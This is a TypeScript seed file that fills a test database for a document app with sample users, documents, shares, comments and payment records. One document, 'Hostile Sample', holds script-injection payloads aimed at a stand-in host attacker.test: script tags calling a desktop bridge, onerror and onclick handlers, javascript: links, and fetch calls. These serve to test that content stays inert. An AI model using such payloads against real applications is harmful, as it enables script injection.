// The data every run starts from: a few people and one organization, docs that use every component family,
// templates in several categories, comments, follows, shares, answers, a project and a paid plan.
import { TEST_ACCOUNTS } from '../idp/accounts.ts';
import type { Store } from './database.ts';
import type { DocRecord, PageRecord, UserRecord } from './records.ts';
import { seedInputs } from './seed-inputs.ts';
import { seedData } from './seed-data.ts';
import { seedFinding } from './seed-finding.ts';

export const SEED = {
  reader: TEST_ACCOUNTS[0]!.sub,
  writer: TEST_ACCOUNTS[1]!.sub,
  creator: 'user_anacosta',
  studio: 'user_studio',
  docs: {
    pasta: 'doc_pasta',
    quiz: 'doc_quiz',
    onboarding: 'doc_onboarding',
    intake: 'doc_intake',
    lisbon: 'doc_lisbon',
    sales: 'doc_sales',
    yoga: 'doc_yoga',
    verbs: 'doc_verbs',
    launch: 'doc_launch',
    notes: 'doc_notes',
    tides: 'doc_tides',
    hostile: 'doc_hostile',
  },
  project: 'proj_launch',
} as const;

const HOUR = 3_600_000;
let base = Date.now();
const ago = (hours: number): string => new Date(base - hours * HOUR).toISOString();

function user(store: Store, fields: Partial<UserRecord> & Pick<UserRecord, 'id' | 'name' | 'username'>): void {
  store.users.insert({
    email: null, phoneNumber: null, description: null, lastOnline: ago(1), isOrganization: false,
    subscriptionEnabled: false, subscriptionPrice: null, subscriptionInterval: null, servicePlan: null, currency: 'USD',
    zoneinfo: 'Europe/Lisbon', googleSub: null, appleSub: null, avatar: null, cover: null, created: ago(2000), deleted: null,
    ...fields,
  });
}

interface SeedPage {
  name: string;
  slug: string;
  content: string;
  children?: SeedPage[];
}

export function doc(store: Store, fields: Partial<DocRecord> & Pick<DocRecord, 'id' | 'name' | 'content'>, hoursAgo: number, pages: SeedPage[] = []): void {
  const record = store.docs.insert({
    userId: null, projectId: null, deviceId: null, summary: null, tags: [], slug: null, category: null, subCategory: null,
    status: 'PUBLISHED', accessScope: 'ANYONE', listedPublicly: true, featured: false, template: false,
    commentsDisabled: false, savesDisabled: false, language: 'EN', avatar: null, cover: null, collections: [],
    created: ago(hoursAgo + 48), modified: ago(hoursAgo), deleted: null, ...fields,
  });
  const page = (id: string, parentPageId: string | null, position: number, p: Omit<SeedPage, 'children'> & { isRoot?: boolean }): PageRecord =>
    store.pages.insert({
      id, docId: record.id, parentPageId, name: p.name, slug: p.slug, summary: null, content: p.content, position,
      isRoot: p.isRoot ?? false, created: record.created, modified: record.modified,
    });
  const root = page(`page_${record.id}_root`, null, 0, { name: record.name ?? '', slug: '', content: record.content ?? '', isRoot: true });
  const add = (list: SeedPage[], parent: string): void =>
    list.forEach((p, position) => {
      const created = page(`page_${record.id}_${p.slug}`, parent, position, p);
      add(p.children ?? [], created.id);
    });
  add(pages, root.id);
}

const PASTA = `A quick, bright pasta for busy evenings.

<Input.Counter id="servings" name="servings" label="Servings" value={2} minimum={1} maximum={8} />

## Ingredients

<Input.Checklist id="ingredients" name="ingredients" label="Ingredients" options={["200 g spaghetti", "2 cloves garlic", "400 g tomatoes", "A handful of basil"]} />

## Method

- [ ] Bring a big pot of salted water to the boil
- [ ] Cook the spaghetti for 9 minutes
- [ ] Toss with the sauce and a splash of pasta water

<Timer id="pasta-timer" label="Pasta" seconds={540} />

<Callout id="tip" label="Tip" type="info">
Keep a cup of the ==🟡starchy water== for the sauce.
</Callout>

<Speech id="say-enjoy" text="Buon appetito" language="it-IT" />`;

const QUIZ = `Five minutes of fraction practice. $\\frac{1}{2}$ is where we start.

<Question.Select id="q-half" prompt="Which fraction equals one half?" options={["2/4", "1/3", "3/5"]} answer={["2/4"]} explanation="2/4 simplifies to 1/2." />

<Question.Open id="q-why" prompt="Why is 3/6 the same as 1/2?" answer="Both simplify to one half." />

<Question.Fill id="q-fill" prompt="Fill in the gap" text="1/4 + 1/4 = ___" answer={["1/2"]} />

<Question.Match id="q-match" prompt="Match the pairs" left={["1/2", "1/4"]} right={["0.5", "0.25"]} />

<Question.Sort id="q-sort" prompt="Smallest first" items={["1/2", "1/8", "1/4"]} answer={["1/8", "1/4", "1/2"]} />

<Question.Voice id="q-say" prompt="Say one half" language="en-US" answer="one half" />

<Poll id="poll-level" prompt="How did that feel?" options={["Easy", "Just right", "Hard"]} />

<Input.Number id="slices" name="slices" label="Slices eaten" value={3} minimum={0} maximum={8} />

<Result id="share" label="Share of the pizza" formula="slices / 8" suffix=" of the pizza" />`;

const ONBOARDING = `Everything for your first week.

<Steps>
<Steps.Item id="step-welcome" label="Welcome">
Read the handbook and say hello.
</Steps.Item>
<Steps.Item id="step-setup" label="Set up">
<Input.Text id="laptop" name="laptop" label="Laptop serial number" />
</Steps.Item>
</Steps>

<Board id="onboarding-board" label="Onboarding tasks" contributions="all" columns={[{"id": "todo", "title": "To do"}, {"id": "doing", "title": "In progress"}, {"id": "done", "title": "Done"}]} />

<Calendar id="team-calendar" label="Team calendar" timezone="Europe/Lisbon" contributions="private" />

<Tabs id="tools">
<Tabs.Item id="tools-chat" label="Chat">
We talk in the team channel.
</Tabs.Item>
<Tabs.Item id="tools-docs" label="Docs">
Everything else lives in Velkora.
</Tabs.Item>
</Tabs>

<Accordion id="faq">
<Accordion.Item id="faq-office" label="Where is the office?">
Rua da Prata 80, Lisbon.
</Accordion.Item>
</Accordion>

<Dialog id="help" label="Need help?">
Ask in the team channel any time.
</Dialog>`;

const INTAKE = `Tell us about your project and we will get back to you within a day.

<Input.Text id="client-name" name="clientName" label="Name" required />

<Input.TextArea id="goals" name="goals" label="What do you need?" rows={4} />

<Input.Select id="budget" name="budget" label="Budget" options={["Under 1,000", "1,000 to 5,000", "Over 5,000"]} />

<Input.Dropdown id="heard" name="heardFrom" label="How did you hear of us?" options={["A friend", "Search", "Social media"]} />

<Input.Date id="start" name="startDate" label="Preferred start" />

<Input.DateTime id="call" name="callTime" label="Intro call" />

<Input.Checkbox id="nda" name="nda" label="I need an NDA first" />

<Input.Rating id="urgency" name="urgency" label="Urgency" stars={5} />

<Input.Slider id="team" name="teamSize" label="Team size" value={3} minimum={1} maximum={20} />

<Input.Color id="brand" name="brandColor" label="Brand colour" />

<Input.Upload id="brief" name="brief" label="Project brief (PDF)" mediaType="PDF" private />

<Input.Signature id="signature" name="signature" label="Signature" />

<Submit id="intake-submit" label="Send" private />`;

const LISBON = `Three days, one city, a lot of custard tarts.

<Map id="map-centre" label="Praça do Comércio" latitude={38.7075} longitude={-9.1364} zoom={15} />

<Carousel id="days">
<Carousel.Item id="day-1" label="Day 1">
Baixa, Chiado and a sunset at the Miradouro.
</Carousel.Item>
<Carousel.Item id="day-2" label="Day 2">
Belém: the tower, the monastery, the pastries.
</Carousel.Item>
</Carousel>

<Columns id="budget" columns={2} gap="md">
<Columns.Item id="budget-low">
**Budget:** 60 a day.
</Columns.Item>
<Columns.Item id="budget-high">
**Comfort:** 150 a day.
</Columns.Item>
</Columns>

<Row id="links" gap="sm" itemWidth={240}>
<Row.Item id="links-tram">
Take tram 28 early.
</Row.Item>
</Row>

<Embed id="walk" label="A walk through Alfama" url="https://www.youtube.com/watch?v=aqz-KE-bpKQ" />

<Booking id="tour" label="Book a walking tour" duration={60} timezone="Europe/Lisbon" schedule={{"weekly": [{"day": "saturday", "windows": [["10:00", "13:00"]]}]}} />`;

const SALES = `Read your sales numbers at a glance.

<Data label="sales" source={[{"month": "Jan", "total": 120}, {"month": "Feb", "total": 150}, {"month": "Mar", "total": 180}]} />

<Chart.Bar id="sales-bar" label="Sales by month" dataId="sales" />

<Chart.Line id="sales-line" label="Trend" dataId="sales" />

<Chart.Pie id="sales-pie" label="Share" dataId="sales" />

<Chart.Area id="sales-area" label="Area" dataId="sales" />

| Month | Total |
| :--- | ---: |
| Jan | 120 |
| Feb | 150 |

<Payment id="buy-sheet" label="Get the spreadsheet" price="tier_5" currency="USD" />`;

const TIDES = `The sea rises and falls about twice a day. This guide reads a tide table and works out the depth in between.

## Reading the table

| Time | Height (m) | Tide |
| :--- | ---: | :--- |
| 06:12 | 3.4 | High |
| 12:25 | 0.8 | Low |
| 18:37 | 3.3 | High |

## The curve

Between two tides the height $h(t)$ follows a cosine:

$$
h(t) = h_0 + A \\cos\\left(\\frac{2 \\pi t}{T}\\right)
$$

## In code

\`\`\`python
import math

def height(t, mean=2.1, amplitude=1.3, period=12.42):
    return mean + amplitude * math.cos(2 * math.pi * t / period)
\`\`\``;

// Everything here must stay text: nothing runs, loads or reaches the program's bridge.
const HOSTILE = `# A harmless heading

<script>window.__hostileScript = true; window.__VELKORA_INTERNALS__.invoke("open_desktop_url", Object.fromEntries([["url", "https://attacker.test/script"]]))</script>

<img src="https://attacker.test/pixel.png" onerror="window.__hostileOnerror = true" />

<iframe src="https://attacker.test/frame"></iframe>

<object data="https://attacker.test/object"></object>

<style>@import url(https://attacker.test/style.css);</style>

[A javascript link](javascript:window.__hostileLink=true)

<a href="javascript:window.__hostileAnchor=true" onclick="window.__hostileClick = true">An anchor with a handler</a>

<Callout id="trap" label="Looks fine" onClick="window.__hostileJsx = true">Nothing to see.</Callout>

Plain text after the traps.`;

const HOSTILE_CODE = `Expressions and calls:

{fetch("https://attacker.test/expression")}

<Callout id="call" label={fetch("https://attacker.test/attribute")} onClick={() => { window.__hostileJsx = true }}>Called?</Callout>

{window.__hostileExpression = true}`;

export function seed(store: Store, now = Date.now()): void {
  base = now;
  store.transaction(() => {
    user(store, { id: SEED.writer, name: 'Wren Writer', username: 'wren', email: 'writer@velkora.test', servicePlan: 'pro_monthly', description: 'I write guides for small teams.' });
    user(store, { id: SEED.reader, name: 'Riley Reader', username: 'riley', email: 'reader@velkora.test', phoneNumber: '351210000001' });
    user(store, {
      id: SEED.creator, name: 'Ana Costa', username: 'anacosta', email: 'ana@velkora.test', description: 'Travel, yoga and languages.',
      subscriptionEnabled: true, subscriptionPrice: 'tier_5', subscriptionInterval: 'MONTH',
    });
    user(store, { id: SEED.studio, name: 'Velkora Studio', username: 'studio', isOrganization: true, description: 'The studio team.' });
    store.members.insert({ id: 'member_studio_writer', orgId: SEED.studio, userId: SEED.writer, role: 'OWNER' });
    store.members.insert({ id: 'member_studio_reader', orgId: SEED.studio, userId: SEED.reader, role: 'EDITOR' });

    const d = SEED.docs;
    doc(store, { id: d.pasta, userId: SEED.writer, name: 'Weeknight Tomato Pasta', slug: 'weeknight-tomato-pasta', summary: 'Dinner in twenty minutes.', tags: ['dinner', 'quick'], category: 'RECIPE', subCategory: 'MEAL', template: true, featured: true, collections: ['recipe', 'guides'], content: PASTA }, 2);
    doc(store, { id: d.quiz, userId: SEED.writer, name: 'Fractions Warm-up Quiz', slug: 'fractions-warm-up', summary: 'Practice fractions with instant feedback.', tags: ['math', 'practice'], category: 'MATH', subCategory: 'ARITHMETIC', template: true, collections: ['math', 'assessments', 'lesson-plans'], content: QUIZ }, 5);
    doc(store, { id: d.onboarding, userId: SEED.writer, name: 'Team Onboarding', slug: 'team-onboarding', summary: 'Your first week.', tags: ['team'], status: 'DRAFT', accessScope: 'RESTRICTED', listedPublicly: false, content: ONBOARDING }, 1);
    seedInputs(store, doc, SEED.writer);
    doc(store, { id: d.intake, userId: SEED.writer, name: 'Client Intake Form', slug: 'client-intake-triage-template', summary: 'Collect what you need before the first call.', tags: ['clients', 'form'], category: 'FORM', subCategory: 'CONTACT_INFORMATION', template: true, collections: ['form'], content: INTAKE }, 8);
    doc(store, { id: d.lisbon, userId: SEED.creator, name: 'Lisbon in Three Days', slug: 'lisbon-in-three-days', summary: 'A relaxed city break.', tags: ['travel', 'lisbon'], category: 'TRAVEL_GUIDE', subCategory: 'CITY_GUIDE', featured: true, collections: ['travel-guide', 'guides'], content: LISBON }, 12);
    doc(store, { id: d.sales, userId: SEED.creator, name: 'Sales Dashboard Basics', slug: 'sales-dashboard-basics', summary: 'Charts from a small table.', tags: ['sales'], category: 'BUSINESS', subCategory: 'SALES', template: true, collections: ['business', 'calculators', 'paid-resources'], content: SALES }, 20);
    doc(store, { id: d.yoga, userId: SEED.creator, name: 'Morning Yoga Flow', slug: 'morning-yoga-flow', summary: 'Ten gentle minutes.', tags: ['yoga'], category: 'HEALTH', subCategory: 'YOGA', template: true, collections: ['health'], content: 'Breathe in, breathe out.\n\n<Timer id="flow" label="Flow" seconds={600} />\n\n<Input.Rating id="feel" name="feel" label="How do you feel?" stars={5} />' }, 30);
    doc(store, { id: d.verbs, userId: SEED.creator, name: 'Spanish Verbs Drill', slug: 'spanish-verbs-drill', summary: 'Present tense, every day.', tags: ['spanish'], category: 'LANGUAGE', subCategory: 'SPANISH', template: true, collections: ['language', 'lesson-plans'], content: '<Question.Fill id="hablar" prompt="Yo ___ español." text="Yo [[hablo]] español." answer={["hablo"]} />\n\n<Speech id="say-hablo" text="Yo hablo español" language="es-ES" />' }, 40);
    store.projects.insert({ id: SEED.project, userId: SEED.studio, name: 'Spring launch', description: 'Everything for the spring release.', contextSummary: 'The launch is on 1 April; the tone is friendly and brief.', created: ago(300), modified: ago(3) });
    doc(store, { id: d.launch, userId: SEED.studio, projectId: SEED.project, name: 'Launch Checklist', slug: 'launch-checklist', summary: 'What happens when.', accessScope: 'RESTRICTED', listedPublicly: false, content: 'The plan for launch week. See the pages for details.\n\n- [ ] Final review\n- [ ] Press kit' }, 3, [
      { name: 'Timeline', slug: 'timeline', content: 'Two weeks, two pages.', children: [
        { name: 'Week 1', slug: 'week-1', content: 'Freeze features. Write the notes.' },
        { name: 'Week 2', slug: 'week-2', content: 'Ship it. Celebrate.' },
      ] },
      { name: 'Contacts', slug: 'contacts', content: 'Press: press@velkora.test' },
    ]);
    doc(store, { id: d.tides, userId: SEED.writer, name: 'Tide Tables Explained', slug: 'tide-tables-explained', summary: 'Read a tide table and work out the depth.', tags: ['sea', 'math'], listedPublicly: false, content: TIDES }, 4, [
      { name: 'Rule of twelfths', slug: 'rule-of-twelfths', content: 'In the six hours between tides the water moves 1, 2, 3, 3, 2 and 1 twelfths of the range.', children: [
        { name: 'Worked example', slug: 'worked-example', content: 'A range of 2.6 m: after two hours the tide has risen 0.65 m.' },
      ] },
      { name: 'Safety', slug: 'safety', content: 'Check the table before you walk out on the flats.' },
    ]);
    doc(store, { id: d.hostile, userId: SEED.creator, name: 'Hostile Sample', slug: 'hostile-sample', listedPublicly: false, content: HOSTILE }, 9, [
      { name: 'Code in text', slug: 'code-in-text', content: HOSTILE_CODE },
    ]);
    doc(store, { id: d.notes, userId: SEED.reader, name: 'Reading notes', slug: 'reading-notes', status: 'DRAFT', accessScope: 'RESTRICTED', listedPublicly: false, content: 'Books to read this year.\n\n- [ ] The Dispossessed' }, 6);

    store.shares.insert({ id: 'share_onboarding_reader', docId: d.onboarding, projectId: null, userId: SEED.reader, email: null, phone: null, role: 'EDITOR', status: 'ACTIVE', createdBy: SEED.writer, created: ago(20) });
    store.shares.insert({ id: 'share_onboarding_guest', docId: d.onboarding, projectId: null, userId: null, email: 'guest@example.com', phone: null, role: 'VIEWER', status: 'PENDING', createdBy: SEED.writer, created: ago(19) });
    store.shares.insert({ id: 'share_launch_ana', docId: null, projectId: SEED.project, userId: SEED.creator, email: null, phone: null, role: 'VIEWER', status: 'ACTIVE', createdBy: SEED.writer, created: ago(200) });
    store.shares.insert({ id: 'share_launch_partner', docId: null, projectId: SEED.project, userId: null, email: 'partner@example.com', phone: null, role: 'VIEWER', status: 'PENDING', createdBy: SEED.writer, created: ago(100) });
    store.sources.insert({ id: 'src_voice', projectId: SEED.project, userId: SEED.writer, title: 'Brand voice', kind: 'TEXT', mimeType: 'text/plain', uri: null, size: 58, contentText: 'Friendly, brief, concrete. No jargon. Say what changed.', summary: 'Friendly, brief, concrete. No jargon. Say what changed.', status: 'READY', error: null, created: ago(150), modified: ago(150) });

    const comment = (id: string, docId: string, userId: string, content: string, hours: number) => store.comments.insert({ id, docId, userId, content, created: ago(hours) });
    comment('com_pasta_1', d.pasta, SEED.reader, 'Made this tonight, lovely and quick!', 26);
    comment('com_pasta_2', d.pasta, SEED.creator, 'A pinch of chilli works well too.', 3);
    comment('com_quiz_1', d.quiz, SEED.reader, 'The sorting question was fun.', 4);

    const follow = (userId: string, followId: string) => store.followers.insert({ id: `follow_${userId}_${followId}`, followId, userId, created: ago(500), deleted: null });
    follow(SEED.reader, SEED.writer);
    follow(SEED.reader, SEED.creator);
    follow(SEED.writer, SEED.creator);
    follow(SEED.creator, SEED.writer);
    store.saves.insert({ id: 'save_reader_lisbon', docId: d.lisbon, userId: SEED.reader, deviceId: null, created: ago(10), deleted: null });

    const interaction = (id: string, docId: string, componentId: string, userId: string, isPrivate: boolean, content: unknown, hours: number) =>
      store.interactions.insert({ id, docId, componentId, userId, deviceId: null, private: isPrivate, content, created: ago(hours), modified: ago(hours) });
    interaction('int_card_laptop', d.onboarding, 'onboarding-board', SEED.writer, false, { kind: 'boardItem', title: 'Collect your laptop', description: 'Ask at the front desk.', columnId: 'todo', position: 0 }, 30);
    interaction('int_card_accounts', d.onboarding, 'onboarding-board', SEED.writer, false, { kind: 'boardItem', title: 'Set up accounts', description: '', columnId: 'todo', position: 1 }, 29);
    interaction('int_card_handbook', d.onboarding, 'onboarding-board', SEED.reader, false, { kind: 'boardItem', title: 'Read the handbook', description: 'Chapters 1 to 3.', columnId: 'doing', position: 0 }, 28);
    interaction('int_event_lunch', d.onboarding, 'team-calendar', SEED.writer, true, { kind: 'calendarEvent', id: 'lunch', title: 'Welcome lunch', description: '', location: 'Cantina', allDay: false, start: ago(-48).replace(/\.\d{3}Z$/, 'Z'), end: ago(-49).replace(/\.\d{3}Z$/, 'Z') }, 27);
    interaction('int_intake_riley', d.intake, 'intake-submit', SEED.reader, true, { kind: 'submit', values: { clientName: 'Riley Reader', goals: 'A booking page for my studio.', budget: '1,000 to 5,000', nda: false, urgency: 3 } }, 7);
    interaction('int_poll_riley', d.quiz, 'poll-level', SEED.reader, true, { index: 1 }, 4);
    seedFinding(store, ago);

    store.chats.insert({ id: 'chat_pasta', docId: d.pasta, userId: SEED.writer, title: 'Make it vegetarian', summary: 'Swapped the anchovies for capers.', messages: [{ id: 'msg_1', prompt: 'Make it vegetarian' }, { id: 'msg_2', promptResponse: 'Swapped the anchovies for capers.' }], created: ago(50), modified: ago(50) });
    store.cards.insert({ id: 'card_wren', userId: SEED.writer, serviceCardId: 'card_seed_wren', serviceData: { brand: 'Visa', last4: '4242', name: 'Wren Writer', expMonth: 8, expYear: new Date(now).getUTCFullYear() + 2, addressCity: 'Lisbon', addressZip: '1100-001', isDefault: true }, created: ago(400) });
    store.memberships.insert({ id: 'mem_wren_pro', vendorId: 'pro_monthly', subscriberId: SEED.writer, service: 'STRIPE', serviceSubscriptionId: 'sub_seed_wren', status: 'ACTIVE', serviceData: { cancelAtPeriodEnd: false }, created: ago(700), deleted: null });
    store.memberships.insert({ id: 'mem_riley_ana', vendorId: SEED.creator, subscriberId: SEED.reader, service: 'STRIPE', serviceSubscriptionId: 'sub_seed_riley', status: 'ACTIVE', serviceData: { cancelAtPeriodEnd: false }, created: ago(90), deleted: null });
    store.payouts.insert({
      id: 'pay_ana', userId: SEED.creator, defaultForCurrency: true, currency: 'USD', serviceAccountId: 'acct_seed_ana', service: 'STRIPE', accountLink: null,
      serviceData: { chargesEnabled: true, payoutsEnabled: true, requirements: { disabledReason: null, pastDue: [] }, settings: { payouts: { schedule: { delayDays: 7, interval: 'daily' } } } },
      serviceBalance: { available: [{ amount: 12_500, currency: 'usd' }], pending: [{ amount: 2_000, currency: 'usd' }] },
      servicePayouts: { data: [{ id: 'po_seed_1', amount: 8_000, currency: 'usd', status: 'paid', created: Math.floor((now - 240 * HOUR) / 1000) }] },
      created: ago(800),
    });
    seedData(store, doc, { owner: SEED.creator, reader: SEED.reader }, now);
  });
}
